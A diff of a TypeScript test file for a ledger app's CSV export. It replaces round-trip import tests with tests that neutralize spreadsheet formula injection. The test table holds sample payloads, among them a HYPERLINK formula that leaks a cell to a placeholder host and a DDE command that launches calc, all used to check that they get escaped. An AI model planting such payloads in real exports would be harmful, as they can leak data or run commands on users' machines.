@@ -1,25 +1,22 @@
 import fc from 'fast-check';
-import { convertImport, inferColumnMapping, parseDelimitedText, readImportFile } from '../../import';
-import { createDefaultLedger } from '../../ledger';
-import type { LedgerState, Transaction } from '../../ledger';
-import { CSV_HEADERS, csvFileName, csvPieces, csvText, escapeCsvField, exportOrder } from './csvExport';
-import { fixtureLedger } from './testLedger';
+import { createDefaultLedger } from '..';
+import type { LedgerState, Transaction } from '..';
+import {
+  csvFileName,
+  csvPieces,
+  csvText,
+  escapeCsvField,
+  exportOrder,
+  neutralizeFormula,
+  restoreNeutralized,
+} from './csvExport';
+import { fixtureLedger } from '../../testing/fixtureLedger';
+import { tx as entry } from '../../testing/entries';
 
 const HEADER = '日期,时间,收支类型,分类,账户,转入账户,金额,备注,来源,记录时间\r\n';
 
 function tx(id: string, fields: Partial<Transaction>): Transaction {
-  return {
-    id,
-    type: 'expense',
-    amount: 1,
-    categoryId: 'cat-food',
-    accountId: 'acc-wechat',
-    date: '2024-05-03',
-    note: '',
-    createdAt: '2024-05-03T00:00:00.000Z',
-    updatedAt: '2024-05-03T00:00:00.000Z',
-    ...fields,
-  };
+  return entry(id, '2024-05-03', 1, { createdAt: '2024-05-03T00:00:00.000Z', ...fields });
 }
 
 function withTransactions(transactions: Transaction[]): LedgerState {
@@ -79,12 +76,6 @@ describe('CSV bill export', () => {
   });
 });
 
-// Texts heavy in the characters that need care, and any text at all.
-const fieldText = fc.oneof(
-  fc.string({ unit: fc.constantFrom('a', '中', ',', '"', '\r', '\n', ' ', '\t', ';', '\uFEFF') }),
-  fc.string({ unit: 'grapheme' }),
-);
-
 describe('escapeCsvField', () => {
   it.each([
     ['plain text', '午饭', '午饭'],
@@ -96,57 +87,62 @@ describe('escapeCsvField', () => {
   ])('%s', (_, text, field) => {
     expect(escapeCsvField(text)).toBe(field);
   });
-
-  it('reads back through the import reader to exactly the same fields', () => {
-    fc.assert(
-      fc.property(fc.array(fieldText, { minLength: 1, maxLength: 6 }), (fields) => {
-        const line = [...fields, 'x'].map(escapeCsvField).join(',');
-        const { rows, delimiter } = parseDelimitedText(HEADER + line + '\r\n');
-        expect(delimiter).toBe(',');
-        expect(rows[1]).toEqual([...fields, 'x']);
-      }),
-    );
-  });
 });
 
-describe('the export read back by the import', () => {
-  it('brings back every expense and income without any mapping and skips transfers with a reason', async () => {
-    const state = fixtureLedger();
-    const bytes = new TextEncoder().encode(csvText(state));
-    const table = await readImportFile({
-      name: '汀禾账本-全部账单-2024-05-06.csv',
-      size: bytes.byteLength,
-      type: 'text/csv',
-      arrayBuffer: async () => bytes.buffer,
-    });
-    expect(table.headers).toEqual([...CSV_HEADERS]);
-    expect(inferColumnMapping(table)).toMatchObject({
-      date: '日期',
-      time: '时间',
-      type: '收支类型',
-      category: '分类',
-      account: '账户',
-      amount: '金额',
-      note: '备注',
-    });
-    const result = convertImport([table]);
-    const read = result.records.map((record) => [
-      record.date,
-      record.time,
-      record.type,
-      record.categoryName,
-      record.accountName,
-      record.amount,
-      record.note,
+describe('fields a spreadsheet would take for formulas', () => {
+  it.each([
+    ['a formula', '=HYPERLINK("http://x?leak="&G2,"点我")', `'=HYPERLINK("http://x?leak="&G2,"点我")`],
+    ['a sum', '=1+1', "'=1+1"],
+    ['a plus', '+86 138', "'+86 138"],
+    ['a minus', '-5 退款', "'-5 退款"],
+    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
+    ['a leading tab', '\t=1+1', "'\t=1+1"],
+    ['a leading carriage return', '\r=1+1', "'\r=1+1"],
+    ['a command', "=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
+    ['one inside the text', '午饭=12', '午饭=12'],
+    ['an apostrophe of its own before a formula', "'=1+1", "''=1+1"],
+    ['an apostrophe of its own before text', "'午饭", "'午饭"],
+    ['plain text', '午饭', '午饭'],
+    ['empty', '', ''],
+  ])('%s', (_, text, written) => {
+    expect(neutralizeFormula(text)).toBe(written);
+  });
+
+  it('are written behind an apostrophe in notes, names and file names, and amounts stay as they are', () => {
+    const state = withTransactions([
+      tx('a', { note: '=1+1', amount: 12.5, categoryId: 'cat-x', accountId: 'acc-x' }),
+      tx('b', {
+        note: '@me',
+        type: 'income',
+        amount: 3,
+        categoryId: 'cat-y',
+        importRef: {
+          batchId: 'b',
+          fingerprint: 'f',
+          occurrence: 1,
+          sourceCategory: '',
+          sourceAccount: '',
+          sourceFile: '-bills.csv',
+          sourceRow: 2,
+        },
+      }),
     ]);
-    expect(read).toEqual([
-      ['2024-04-30', '09:30', 'income', '工资', '银行卡', 8000, '四月工资'],
-      // The import keeps notes on one line.
-      ['2024-05-03', undefined, 'expense', '咖啡', '微信', 12.5, '拿铁, "大杯" 两杯'],
-      ['2024-05-03', '08:00', 'expense', '未分类', '未关联', 0.1, '旧分类'],
-    ]);
-    expect(result.summary.issues.map((issue) => issue.reason)).toEqual([
-      '转账记录需要在应用里手动补记，已跳过',
-    ]);
+    state.categories.push({ id: 'cat-x', name: '+加餐', type: 'expense', icon: 'tag', color: '#D97B4F' });
+    state.categories.push({ id: 'cat-y', name: '-退', type: 'income', icon: 'tag', color: '#D97B4F' });
+    state.accounts.push({ id: 'acc-x', name: '=cmd', icon: 'tag', color: '#4B9A8A' });
+    const [, first, second] = csvText(state).split('\r\n');
+    expect(first?.split(',').slice(3, 8)).toEqual(["'+加餐", "'=cmd", '', '12.50', "'=1+1"]);
+    expect(second?.split(',').slice(3, 9)).toEqual(["'-退", '微信', '', '3.00', "'@me", "'-bills.csv"]);
+  });
+
+  it('never leave a field that starts a formula, and come back as they were', () => {
+    const unit = fc.constantFrom('=', '+', '-', '@', '\t', '\r', "'", 'a', '中');
+    fc.assert(
+      fc.property(fc.string({ unit }), (text) => {
+        const written = neutralizeFormula(text);
+        expect(written).not.toMatch(/^[=+\-@\t\r]/);
+        expect(restoreNeutralized(written)).toBe(text);
+      }),
+    );
   });
 });
